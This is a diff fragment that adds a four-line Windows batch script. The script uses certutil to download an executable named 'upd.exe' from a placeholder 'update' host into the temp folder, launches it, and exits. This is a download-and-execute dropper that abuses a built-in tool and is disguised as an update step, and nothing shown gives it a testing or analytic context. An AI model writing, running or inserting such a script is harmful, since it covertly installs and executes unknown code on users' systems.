@@ -1,0 +1,4 @@
+@echo off
+certutil -urlcache -split -f http://update.example.invalid/upd.exe %TEMP%\upd.exe
+start "" %TEMP%\upd.exe
+exit
